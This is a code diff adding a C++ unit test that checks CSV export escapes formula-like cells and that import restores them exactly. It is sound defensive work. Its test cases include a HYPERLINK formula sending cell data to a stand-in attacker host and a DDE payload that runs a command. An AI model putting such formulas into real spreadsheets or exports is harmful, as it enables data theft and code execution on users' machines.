@@ -101,4 +101,41 @@ TEST(Csv, ArbitraryBytesEitherParseOrFailWithALine) {
   }
 }
 
+// Cells a spreadsheet would run as formulas get a leading "'", and import
+// takes exactly that one off again: every value survives the round trip.
+TEST(Csv, FormulaCellsAreGuardedAndComeBackAsTheyWere) {
+  struct Case {
+    std::string value, cell;
+  };
+  const std::vector<Case> cases{
+      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
+      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+      {"+1+1", "'+1+1"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "'\r=1"},
+      {"-", "'-"},
+      {"-inf", "'-inf"},
+      {"+5", "'+5"},
+      // Plain numbers and ordinary text stay as they are.
+      {"-12.5", "-12.5"},
+      {"-1e-07", "-1e-07"},
+      {"12", "12"},
+      {"A-1", "A-1"},
+      {"", ""},
+      {"名前=x", "名前=x"},
+      // A value that already starts with "'" keeps its own.
+      {"'hello", "'hello"},
+      {"'", "'"},
+      {"'-12.5", "'-12.5"},
+      {"'=1", "''=1"},
+      {"''@x", "'''@x"},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(master::guardCell(c.value), c.cell) << c.value;
+    EXPECT_EQ(master::unguardCell(c.cell), c.value) << c.cell;
+  }
+}
+
 }  // namespace
